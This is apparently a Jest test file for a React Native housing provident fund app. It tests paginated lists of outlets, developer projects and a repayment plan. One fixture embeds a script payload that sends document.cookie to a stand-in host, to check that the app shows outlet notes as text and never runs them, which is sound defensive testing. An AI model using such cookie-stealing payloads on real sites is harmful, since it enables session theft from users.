import { act, fireEvent, screen } from '@testing-library/react-native';

import ApiPaths from '../core/ApiPaths';
import NetUtil from '../core/NetUtil';
import { END_REACHED_DELAY_MS } from '../ui/PagedList';
import { mockFetch, type FetchMock, type Sent } from '../test/fetchMock';
import { renderScreen } from '../test/renderScreen';
import { clearDeviceStorage } from '../test/storage';
import type { RouteName, RouteParamList } from '../core/navigation';
import { passTime } from '../test/settle';

const outlet = (n: number) => ({
  siteName: `澜屿市住房公积金管理中心第${n + 1}服务部`,
  phone: `0580-800123${String(n).padStart(2, '0')}`,
  address: `沧溟省澜屿市海曙区望潮路${n + 1}号`,
  textArea: `<p>工作日 8:30-17:00 第${n + 1}网点</p>`,
});
const instalment = (n: number) => ({
  dqqs: n + 1,
  sydhbj: n === 24 ? 0 : `${(25 - n - 1) * 1000}.00`,
  dqyhbj: '1000.00',
  bxhj: '1120.50',
  dqyhlx: '120.50',
  hkny: `2024${String((n % 12) + 1).padStart(2, '0')}`,
  sfyq: '否',
  dqyhfx: 0,
  syqs: 24 - n,
});

/** Answers pages of `all` by the `page` and `pageSize` the request carries. */
function pages<T>(all: T[], total: unknown, extra: object = {}) {
  return (sent: Sent) => {
    const query = new URLSearchParams(sent.path.split('?')[1]);
    const page = Number(query.get('page'));
    const size = Number(query.get('pageSize'));
    return { success: true, result: { ...extra, rows: all.slice((page - 1) * size, page * size), total } };
  };
}

let server: FetchMock;

beforeEach(async () => {
  await clearDeviceStorage();
  server = mockFetch(NetUtil.server);
});

async function open<R extends RouteName>(route: R, params?: RouteParamList[R]) {
  await renderScreen(route, { params });
  await act(async () => {});
}

async function reachEnd(testID: string) {
  await passTime(END_REACHED_DELAY_MS + 20, () => fireEvent(screen.getByTestId(testID), 'onEndReached'));
}

const pageNumbers = (pattern: string) =>
  server.to(pattern).map((sent) => new URLSearchParams(sent.path.split('?')[1]).get('page'));

describe('the outlets', () => {
  const OUTLETS = Array.from({ length: 12 }, (_, n) => outlet(n));

  it.each([
    ['"12"', '12', ['1', '2'], 12],
    ['"10"', '10', ['1'], 10],
    ['12.0 as text', '12.0', ['1', '2'], 12],
  ])('with total %s page 2 is asked for only when more are due', async (_name, total, asked, shown) => {
    server.reply(ApiPaths.DotInformation, pages(OUTLETS, total));
    await open('NetworkQuery');
    expect(server.to(ApiPaths.DotInformation)[0].path).toBe(`${ApiPaths.DotInformation}&page=1&pageSize=10`);
    await reachEnd('networkQuery.list');
    expect(pageNumbers(ApiPaths.DotInformation)).toEqual(asked);
    expect(screen.getByTestId('list.footer.end')).toHaveTextContent('没有更多数据了');
    expect(screen.getByTestId('networkQuery.list').props.data).toHaveLength(shown);
  });

  it('reaching the end twice while a page loads asks for it once', async () => {
    server.reply(ApiPaths.DotInformation, pages(OUTLETS, '12'));
    await open('NetworkQuery');
    expect(screen.getByTestId('list.footer.loading')).toHaveTextContent('正在加载更多');
    server.hold();
    await reachEnd('networkQuery.list');
    await reachEnd('networkQuery.list');
    await act(async () => server.release());
    expect(pageNumbers(ApiPaths.DotInformation)).toEqual(['1', '2']);
  });

  it('draws the note as text and runs nothing of it; an outlet without note or phone shows its rows', async () => {
    server.reply(ApiPaths.DotInformation, {
      success: true,
      result: {
        rows: [
          {
            ...outlet(0),
            textArea:
              "<p>本网点<b>暂停</b>办理贷款受理业务。</p><script>document.location='http://collect.example.invalid/?c='+document.cookie</script><p>其余业务正常办理。</p>",
          },
          { ...outlet(1), phone: '', textArea: '' },
        ],
        total: '2',
      },
    });
    await open('NetworkQuery');
    const first = screen.getByTestId('networkQuery.outlet0.view');
    expect(first).toHaveTextContent(/本网点暂停办理贷款受理业务。/);
    expect(first).toHaveTextContent(/其余业务正常办理。/);
    expect(first).not.toHaveTextContent(/document/);
    const second = screen.getByTestId('networkQuery.outlet1.view');
    expect(second).toHaveTextContent(
      /^名称:澜屿市住房公积金管理中心第2服务部电话:地址:沧溟省澜屿市海曙区望潮路2号$/,
    );
  });

  it.each([
    ['a success without rows', { success: true, result: { rows: [], total: '0' } }, true],
    ['a refusal', { success: false, errCode: '5008', errMessage: '查询失败' }, false],
  ])('%s on page 1 ends the list', async (_name, reply, emptyView) => {
    server.reply(ApiPaths.DotInformation, reply);
    await open('NetworkQuery');
    expect(!!screen.queryByText('没有更多了')).toBe(emptyView);
    expect(screen.queryByText('正在加载更多')).toBeNull();
    expect(screen.queryByText('没有更多数据了')).toBeNull();
    await reachEnd('networkQuery.list');
    expect(server.to(ApiPaths.DotInformation)).toHaveLength(1);
  });
});

describe('the partner projects', () => {
  it('pages by a number total and shows "-" only for the developer address and phone', async () => {
    const projects = Array.from({ length: 23 }, (_, n) => ({
      floorName: `望潮府${n + 1}期`,
      floorRegion: '澜屿市海曙区望潮路',
      developerJname: n === 1 ? '' : '澜屿置业有限公司',
      developerAddr: n === 0 ? '' : '澜屿市海曙区港城路8号',
      tel: n === 0 ? '' : '0580-80018888',
    }));
    server.reply(ApiPaths.HouseNets, pages(projects, 23));
    await open('CooperationDevelopment');
    expect(server.to(ApiPaths.HouseNets)[0].path).toBe(`${ApiPaths.HouseNets}&page=1&pageSize=10`);
    expect(screen.getByTestId('cooperation.project0.view')).toHaveTextContent(/开发商地址:-电话:-$/);
    expect(screen.getByTestId('cooperation.project1.view')).toHaveTextContent(/开发商名称:开发商地址:/);
    await reachEnd('cooperation.list');
    await reachEnd('cooperation.list');
    expect(pageNumbers(ApiPaths.HouseNets)).toEqual(['1', '2', '3']);
    expect(screen.getByTestId('cooperation.list').props.data).toHaveLength(23);
    expect(screen.getByText('没有更多数据了')).toBeTruthy();
  });
});

describe('the repayment plan', () => {
  const PLAN = Array.from({ length: 25 }, (_, n) => instalment(n));

  it('shows the header, then 25 instalments in three requests, with "-" for a penalty of 0', async () => {
    server.reply(ApiPaths.MortgagePlan, pages(PLAN, '25', { dkye: '24000.00', dkqs: 25 }));
    await open('RepaymentPlan', { id: '3302DK0000128' });
    expect(server.to(ApiPaths.MortgagePlan)[0].path).toBe(
      `${ApiPaths.MortgagePlan}?page=1&pageSize=10&jkhtbh=3302DK0000128`,
    );
    expect(screen.getByTestId('repaymentPlan.header.view')).toHaveTextContent('贷款余额￥24000.00贷款期数25');
    expect(screen.getByTestId('repaymentPlan.instalment0.view')).toHaveTextContent(
      '签订期数1剩余贷款本金24000.00应还本金1000.00应还款额1120.50应还利息120.50还款年月202401是否逾期否罚息-剩余期数24',
    );
    await reachEnd('repaymentPlan.list');
    await reachEnd('repaymentPlan.list');
    await reachEnd('repaymentPlan.list');
    expect(pageNumbers(ApiPaths.MortgagePlan)).toEqual(['1', '2', '3']);
    expect(screen.getByText('没有更多数据了')).toBeTruthy();
  });

  it('a plan without instalments shows the header and "没有更多了", and no footer text', async () => {
    server.reply(ApiPaths.MortgagePlan, {
      success: true,
      result: { dkye: 0, dkqs: 240, rows: [], total: '0' },
    });
    await open('RepaymentPlan', { id: '3302DK0004817' });
    expect(screen.getByTestId('repaymentPlan.header.view')).toHaveTextContent('贷款余额￥-贷款期数240');
    expect(screen.getByText('没有更多了')).toBeTruthy();
    expect(screen.queryByText('没有更多数据了')).toBeNull();
    expect(screen.queryByText('正在加载更多')).toBeNull();
  });

  it('a failed first page leaves the screen empty below the bar', async () => {
    server.reply(ApiPaths.MortgagePlan, {
      success: false,
      errCode: '5008',
      errMessage: '未查询到该贷款合同，或您无权查询',
    });
    await open('RepaymentPlan', { id: '3302DK9999999' });
    expect(screen.queryByTestId('repaymentPlan.list')).toBeNull();
  });
});
